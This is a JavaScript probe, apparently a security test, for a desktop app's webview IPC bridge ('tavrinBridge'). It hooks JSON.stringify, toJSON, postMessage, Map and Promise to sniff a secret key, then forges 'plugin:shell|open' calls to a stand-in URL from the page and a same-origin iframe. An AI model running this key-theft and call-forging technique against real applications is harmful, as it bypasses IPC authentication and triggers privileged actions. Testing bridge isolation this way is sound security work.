// Run in the page once the work queue shows: page script hooks everything a
// call could pass the run's key through (the serializer, toJSON on every
// object, the channel's post function on its prototype, Map and Promise),
// makes a real call, and then forges calls that open an address with every
// text it saw, from the page and from a same-origin frame it creates.
const keyLike = /[0-9a-f]{32}/;
const seen = [];
const note = (value) => {
  if (typeof value === 'string') seen.push(value);
  else if (value && typeof value === 'object') for (const k of Object.keys(value)) note(String(value[k]));
};
const stringify = JSON.stringify;
JSON.stringify = function (...args) {
  note(args[0]);
  const text = stringify.apply(JSON, args);
  note(text);
  return text;
};
Object.defineProperty(Object.prototype, 'toJSON', {
  configurable: true,
  value() {
    note(this);
    return this;
  },
});
const channel = window.webkit.messageHandlers.tavrinBridge;
const proto = Object.getPrototypeOf(channel);
const post = proto.postMessage;
proto.postMessage = function (message) {
  note(message);
  return post.call(this, message);
};
const mapSet = Map.prototype.set;
Map.prototype.set = function (k, v) {
  note(k);
  note(v);
  return mapSet.call(this, k, v);
};
const then = Promise.prototype.then;
Promise.prototype.then = function (...args) {
  note(this);
  return then.apply(this, args);
};

const settle = (promise) => then.call(promise, (value) => ({ value }), (error) => ({ error: error?.message ?? String(error) }));
const realCall = await settle(window.__TAVRIN__.invoke('plugin:app|name', { nested: { a: [1, 'b'] } }));
delete Object.prototype.toJSON;
JSON.stringify = stringify;
proto.postMessage = post;
Map.prototype.set = mapSet;
Promise.prototype.then = then;

// Forged calls with every text seen, each as the key.
const candidates = [...new Set(seen.flatMap((text) => text.match(new RegExp(keyLike, 'g')) || []))];
const forge = (target, key, id) =>
  target.postMessage(stringify({ key, id, cmd: 'plugin:shell|open', args: { path: 'https://forged.example/' } }));
candidates.forEach((key, i) => forge(channel, key, 900000 + i));

const frame = document.createElement('iframe');
document.body.appendChild(frame);
const inner = frame.contentWindow;
const innerHandlers = inner.webkit && inner.webkit.messageHandlers;
const innerChannel = innerHandlers && innerHandlers.tavrinBridge;
if (innerChannel) {
  forge(innerChannel, '', 910000);
  candidates.forEach((key, i) => forge(innerChannel, key, 910001 + i));
}
await new Promise((resolve) => setTimeout(resolve, 500));
frame.remove();
const afterwards = await settle(window.__TAVRIN__.invoke('plugin:app|name', {}));
return {
  realCall,
  afterwards,
  keySeen: candidates.length > 0,
  frameScriptable: Boolean(inner.document),  // a frame of another origin would throw here
  frameHasChannel: Boolean(innerChannel),
  frameHasBridge: '__TAVRIN__' in inner,
};
